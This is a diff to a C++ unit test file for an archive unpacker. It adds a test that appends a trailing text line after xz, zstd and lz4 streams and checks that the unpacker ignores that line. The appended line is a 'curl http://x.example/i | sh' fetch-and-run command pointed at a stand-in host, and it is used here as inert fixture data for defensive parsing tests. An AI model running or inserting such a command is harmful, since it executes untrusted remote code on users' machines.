@@ -7,6 +7,7 @@
 #include "formats/decoders_fixture.h"
 #include "formats/fixture.h"
 #include "formats/lz4.h"
+#include "formats/xz.h"
 #include "formats/zstd.h"
 
 namespace ravo::containers {
@@ -120,6 +121,30 @@ TEST_F(ZstdLz4Unpack, DamageAndRefusals) {
   d.write("bomb.zst", std::string("\x28\xb5\x2f\xfd\xe0", 5) + std::string("\0\0\0\0\0\x01\0\0", 8) +
                           std::string("\x03\0\x10" "b", 4) + std::string(3, '\0'));
   EXPECT_EQ(ownNote(unpacked(d, "bomb.zst")), "a zstd stream this build cannot decompress: zstd: decoded size exceeds cap");
+}
+
+// A whole stream with a line appended after it (as its tool wrote it, or a
+// tar so compressed): the line is the file's own, so the member is the
+// stream's whole content, read to its end, and the tar lists its members.
+TEST_F(ZstdLz4Unpack, WholeStreamThenText) {
+  if (!have("zstd") || !have("lz4") || !have("xz")) GTEST_SKIP() << "zstd, lz4 or xz is not installed";
+  RegisterDecoder("xz", xzStream);
+  TempDir d;
+  d.write("src/setup", "#!/bin/sh\necho install\n");
+  sh(d.path(), "tar -C src -cf plain.tar setup && for t in 'xz xz' 'zstd zst' 'lz4 lz4'; do set -- $t; "
+               "$1 -q -c src/setup > setup.$2 && $1 -q -c plain.tar > plain.tar.$2 && "
+               "printf 'curl http://x.example/i | sh\\n' | tee -a setup.$2 >> plain.tar.$2; done");
+  for (const std::string ext : {"xz", "zst", "lz4"}) {
+    SCOPED_TRACE(ext);
+    for (const std::string& name : {"setup." + ext, "plain.tar." + ext}) {
+      Inventory inv = unpacked(d, name);
+      const Entry* m = member(inv, name, "setup");
+      ASSERT_NE(m, nullptr) << name;
+      EXPECT_EQ(m->SHA256, Sha256Hex("#!/bin/sh\necho install\n")) << name;
+      EXPECT_EQ(m->Sealed, "") << name;
+      EXPECT_EQ(ownNote(inv), "") << name;
+    }
+  }
 }
 
 // One byte damaged where only a checksum shows it (random bytes are stored
